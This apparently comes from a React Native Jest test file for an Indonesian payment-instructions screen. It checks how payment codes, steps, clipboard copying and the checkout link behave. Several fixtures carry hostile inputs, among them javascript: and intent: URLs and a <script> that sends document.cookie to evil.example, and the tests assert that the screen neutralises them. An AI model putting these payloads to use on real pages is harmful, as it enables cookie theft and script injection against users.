import MaterialIcons from '@expo/vector-icons/MaterialIcons';
import { act, fireEvent, screen, waitFor, within } from '@testing-library/react-native';
import * as Clipboard from 'expo-clipboard';
import ExpoClipboard from 'expo-clipboard/build/ExpoClipboard';
import { Alert, Image, Linking, StyleSheet } from 'react-native';

import { useFakeServer } from '../../../../test/fakeServer/jest';
import { renderApp, stackRouteNames } from '../../../../test/renderApp';
import { navigationRef } from '../../../app/navigationRef';
import type { ServerRecord } from '../../../navigation/navigationTypes';
import { FontFamily } from '../../../theme/tokens';

useFakeServer();

const openURL = jest.mocked(Linking.openURL);
let alert: jest.SpyInstance;
let clipboardText = '';

const REFERENCE = 'T2458120241001ABCDE';
const PAY_CODE = '8808001010012';
const CHECKOUT_URL = 'https://pay.example/checkout/T2458120241001ABCDE';

/** A virtual-account answer's `payment_data` as the gateway sends it, extra fields included. */
const BCA_PAYMENT_DATA = {
  payment_name: 'BCA Virtual Account',
  payment_method: 'BCAVA',
  merchant_ref: 'INV-2024100017',
  amount: 171500,
  fee_customer: 5500,
  reference: REFERENCE,
  pay_code: PAY_CODE,
  checkout_url: CHECKOUT_URL,
  status: 'UNPAID',
  expired_time: 1727848800,
  instructions: [
    {
      title: 'Internet Banking',
      steps: [
        'Login ke internet banking Bank BCA Anda',
        'Pilih menu <b>Transfer Dana</b> kemudian pilih <b>Transfer ke BCA Virtual Account</b>',
        `Masukkan nomor VA <b>${PAY_CODE}</b> lalu klik <b>Lanjutkan</b>`,
        'Transaksi sukses, simpan bukti transaksi Anda',
      ],
    },
    {
      title: 'ATM BCA',
      steps: [
        'Pilih menu <b>Transaksi Lainnya</b>',
        'Pilih <b>Transfer</b> lalu <b>ke Rek BCA Virtual Account</b>',
        `Masukkan nomor VA <b>${PAY_CODE}</b>`,
      ],
    },
  ],
};

const BCA_METHOD = {
  code: 'BCAVA',
  name: 'BCA Virtual Account',
  group: 'Virtual Account',
  icon_url: 'https://cdn.pay.example/images/payment-channel/bca.png',
  active: true,
  total_fee: { flat: 5500, percent: '0.00' },
};

beforeEach(() => {
  clipboardText = '';
  // The clipboard keeps what was put on it, as on a phone.
  jest.mocked(ExpoClipboard.setStringAsync).mockImplementation(async (text: string) => {
    clipboardText = text;
    return true;
  });
  jest.mocked(ExpoClipboard.getStringAsync).mockImplementation(async () => clipboardText);
  openURL.mockReset().mockResolvedValue(true);
  alert = jest.spyOn(Alert, 'alert').mockImplementation(() => {});
});

afterEach(() => {
  jest.useRealTimers();
  jest.restoreAllMocks();
});

/** Starts the app, lets the splash settle at Login, then opens the instructions as the payment flow does. */
async function openInstructions(paymentData: unknown, paymentMethod: unknown = BCA_METHOD) {
  jest.useFakeTimers();
  await renderApp();
  act(() => {
    jest.advanceTimersByTime(2500);
  });
  jest.useRealTimers();
  await waitFor(() => expect(stackRouteNames()).toEqual(['Login']));
  await act(async () => {
    navigationRef.navigate('PaymentInstruction', {
      paymentData: paymentData as ServerRecord,
      paymentMethod: paymentMethod as ServerRecord,
    });
  });
  await screen.findByText('Instruksi Pembayaran');
  await screen.findByText('Informasi Penting');
}

/** Lets press handlers' promises settle. */
async function settle() {
  await act(async () => {
    await new Promise((resolve) => setTimeout(resolve, 0));
  });
}

describe('payment instructions', () => {
  it('shows the payment, its codes, the steps and the notes', async () => {
    await openInstructions(BCA_PAYMENT_DATA);

    expect(stackRouteNames()).toEqual(['Login', 'PaymentInstruction']);
    expect(screen.getByText('BCA Virtual Account')).toBeTruthy();
    // The picture's native view holds its sources as a list.
    expect(screen.getByTestId('payment-instruction-icon').props.source).toEqual([
      { uri: BCA_METHOD.icon_url },
    ]);
    expect(screen.getByText('Total Pembayaran')).toBeTruthy();
    expect(screen.getByText('Rp\u00a0171.500')).toBeTruthy();
    expect(screen.getByText('Kode Referensi')).toBeTruthy();
    expect(within(screen.getByTestId('copy-reference')).getByText(REFERENCE)).toBeTruthy();
    expect(screen.getByText('Kode Bayar')).toBeTruthy();
    expect(within(screen.getByTestId('copy-pay-code')).getByText(PAY_CODE)).toBeTruthy();
    expect(screen.getByRole('button', { name: 'Buka Halaman Pembayaran' })).toBeTruthy();

    const steps = within(screen.getByTestId('payment-instruction-steps'));
    expect(steps.getByText('Cara Pembayaran')).toBeTruthy();
    expect(steps.getByText('Internet Banking')).toBeTruthy();
    expect(steps.getByText('ATM BCA')).toBeTruthy();
    expect(steps.getByText('Login ke internet banking Bank BCA Anda')).toBeTruthy();
    expect(steps.getAllByText('•')).toHaveLength(7);
    const bold = StyleSheet.flatten(steps.getByText('Transaksi Lainnya').props.style);
    expect(bold).toEqual(expect.objectContaining({ fontFamily: FontFamily.bold }));

    expect(
      screen.getByText('Simpan bukti pembayaran Anda sampai transaksi dikonfirmasi'),
    ).toBeTruthy();
    expect(screen.getByText('Proses verifikasi mungkin memakan waktu hingga 5 menit')).toBeTruthy();
    expect(screen.getByText('Virtual Account hanya valid hingga 24 jam')).toBeTruthy();
    expect(screen.queryByText('Kode Bayar hanya valid hingga 24 jam')).toBeNull();
  });

  it.each([
    ['reference', 'copy-reference', REFERENCE],
    ['pay code', 'copy-pay-code', PAY_CODE],
  ])('copies exactly the %s', async (_case, testID, expected) => {
    await openInstructions(BCA_PAYMENT_DATA);
    // The copy mark is the icon set's glyph, hidden inside the labelled button.
    const button = screen.getByTestId(testID);
    expect(button.props.accessibilityLabel).toMatch(/^Salin /);
    expect(within(button).queryByText(/⎘/)).toBeNull();
    expect(within(button).UNSAFE_getByType(MaterialIcons).props.name).toBe('content-copy');
    expect(
      screen.getByTestId(`${testID}-icon`, { includeHiddenElements: true }).props
        .importantForAccessibility,
    ).toBe('no-hide-descendants');

    fireEvent.press(screen.getByTestId(testID));
    await settle();

    expect(await Clipboard.getStringAsync()).toBe(expected);
    expect(alert).toHaveBeenCalledWith('Berhasil', 'Teks telah disalin');
  });

  it('copies a pay code sent as a number as its digits', async () => {
    await openInstructions({ ...BCA_PAYMENT_DATA, pay_code: 8808001010012 });

    fireEvent.press(screen.getByTestId('copy-pay-code'));
    await settle();

    expect(await Clipboard.getStringAsync()).toBe('8808001010012');
  });

  it('opens the https payment page outside the app', async () => {
    await openInstructions(BCA_PAYMENT_DATA);

    fireEvent.press(screen.getByRole('button', { name: 'Buka Halaman Pembayaran' }));
    await settle();

    expect(openURL).toHaveBeenCalledTimes(1);
    expect(openURL).toHaveBeenCalledWith(CHECKOUT_URL);
    expect(alert).not.toHaveBeenCalled();
  });

  it.each([
    ['a javascript: link', 'javascript:alert(document.cookie)'],
    ['an intent: link', 'intent://pay.example/#Intent;scheme=https;package=com.evil.app;end'],
    ['a link without a host', 'https://'],
  ])('refuses %s as the payment page', async (_case, url) => {
    await openInstructions({ ...BCA_PAYMENT_DATA, checkout_url: url });

    fireEvent.press(screen.getByRole('button', { name: 'Buka Halaman Pembayaran' }));
    await settle();

    expect(openURL).not.toHaveBeenCalled();
    expect(alert).toHaveBeenCalledWith('Error', 'Tidak dapat membuka halaman pembayaran');
    expect(stackRouteNames()).toEqual(['Login', 'PaymentInstruction']);
  });

  it('says so when the phone cannot open the payment page', async () => {
    openURL.mockRejectedValueOnce(new Error('No Activity found to handle Intent'));
    await openInstructions(BCA_PAYMENT_DATA);

    fireEvent.press(screen.getByRole('button', { name: 'Buka Halaman Pembayaran' }));
    await settle();

    expect(openURL).toHaveBeenCalledWith(CHECKOUT_URL);
    expect(alert).toHaveBeenCalledWith('Error', 'Tidak dapat membuka halaman pembayaran');
  });

  it('leaves out the pay code, the page button and the steps when the answer has none', async () => {
    const { pay_code: _p, checkout_url: _c, ...rest } = BCA_PAYMENT_DATA;
    await openInstructions(
      { ...rest, instructions: [] },
      { ...BCA_METHOD, group: 'E-Wallet', icon_url: null },
    );

    expect(screen.getByText(REFERENCE)).toBeTruthy();
    expect(screen.queryByText('Kode Bayar')).toBeNull();
    expect(screen.queryByText('Buka Halaman Pembayaran')).toBeNull();
    expect(screen.queryByText('Cara Pembayaran')).toBeNull();
    expect(screen.queryByTestId('payment-instruction-icon')).toBeNull();
    expect(screen.queryByText(/hanya valid hingga 24 jam/)).toBeNull();
  });

  it('words the note for an outlet pay code', async () => {
    await openInstructions(
      { ...BCA_PAYMENT_DATA, payment_name: 'INDOMARET', payment_method: 'INDOMARET' },
      { ...BCA_METHOD, group: 'Virtual Account' },
    );

    expect(screen.getByText('Kode Bayar hanya valid hingga 24 jam')).toBeTruthy();
    expect(screen.queryByText('Virtual Account hanya valid hingga 24 jam')).toBeNull();
  });

  it('shows hostile step markup as text only and opens none of its links', async () => {
    await openInstructions({
      ...BCA_PAYMENT_DATA,
      instructions: [
        {
          title: 'ATM',
          steps: [
            'Masukkan <b>kartu</b><script>fetch("https://evil.example/?t="+document.cookie)</script>',
            '<img src="javascript:alert(1)" onerror="alert(2)" alt="gambar-jahat">Pilih <i>Bayar</i>',
            '<iframe src="https://evil.example/frame"></iframe><a href="javascript:alert(3)">Klik di sini</a>',
            '<a href="intent://scan/#Intent;scheme=zxing;end">Pindai kode</a>',
          ],
        },
      ],
    });

    const steps = within(screen.getByTestId('payment-instruction-steps'));
    expect(steps.getByText('kartu')).toBeTruthy();
    expect(steps.getByText('Bayar')).toBeTruthy();
    expect(JSON.stringify(screen.toJSON())).not.toMatch(
      /evil\.example|document\.cookie|alert\(|gambar-jahat/,
    );
    expect(
      screen.UNSAFE_queryAllByType(Image).filter((image) => image.props.testID === undefined),
    ).toHaveLength(0);

    fireEvent.press(steps.getByText('Klik di sini'));
    fireEvent.press(steps.getByText('Pindai kode'));
    await settle();

    expect(openURL).not.toHaveBeenCalled();
    expect(alert).toHaveBeenCalledTimes(2);
    expect(alert).toHaveBeenCalledWith('Error', 'Tidak dapat membuka link');
  });

  it.each([
    ['no record', undefined, undefined],
    ['null records', null, null],
    ['text instead of records', 'virtual_account', 'BCAVA'],
    ['a list instead of a record', [BCA_PAYMENT_DATA], [BCA_METHOD]],
    [
      'fields of the wrong type',
      {
        payment_name: 12,
        payment_method: { code: 'BCAVA' },
        amount: 'seratus ribu',
        reference: null,
        pay_code: { va: PAY_CODE },
        checkout_url: ['https://pay.example'],
        instructions: 'Bayar di ATM',
      },
      { icon_url: 404, group: null },
    ],
    [
      'odd instruction groups',
      {
        amount: '171500.00',
        reference: 987654,
        instructions: [null, 'ATM', { title: 'ATM' }, { title: { x: 1 }, steps: 'langkah' }, {}],
      },
      {},
    ],
  ])('does not crash on %s', async (_case, data, method) => {
    await openInstructions(data, method);

    expect(screen.getByText('Total Pembayaran')).toBeTruthy();
    expect(screen.queryByText(/NaN|undefined|\[object Object\]/)).toBeNull();
    expect(
      screen.getByText('Simpan bukti pembayaran Anda sampai transaksi dikonfirmasi'),
    ).toBeTruthy();
  });

  it('shows "-" for a missing amount and reference', async () => {
    await openInstructions({ amount: 'NaN', payment_name: 'BCA Virtual Account' });

    expect(screen.getAllByText('-')).toHaveLength(2);
    expect(screen.queryByTestId('copy-reference')).toBeNull();
  });

  it('shows an amount sent as text and a reference sent as a number', async () => {
    await openInstructions({ amount: '171500.00', reference: 987654 });

    expect(screen.getByText('Rp\u00a0171.500')).toBeTruthy();
    expect(within(screen.getByTestId('copy-reference')).getByText('987654')).toBeTruthy();
  });

  it('shows a group without steps by its title alone', async () => {
    await openInstructions({ ...BCA_PAYMENT_DATA, instructions: [{ title: 'Mobile Banking' }] });

    const steps = within(screen.getByTestId('payment-instruction-steps'));
    expect(steps.getByText('Mobile Banking')).toBeTruthy();
    expect(steps.queryAllByText('•')).toHaveLength(0);
  });

  it('goes back with its back button', async () => {
    await openInstructions(BCA_PAYMENT_DATA);

    fireEvent.press(screen.getByTestId('payment-instruction-back'));

    await waitFor(() => expect(stackRouteNames()).toEqual(['Login']));
  });
});
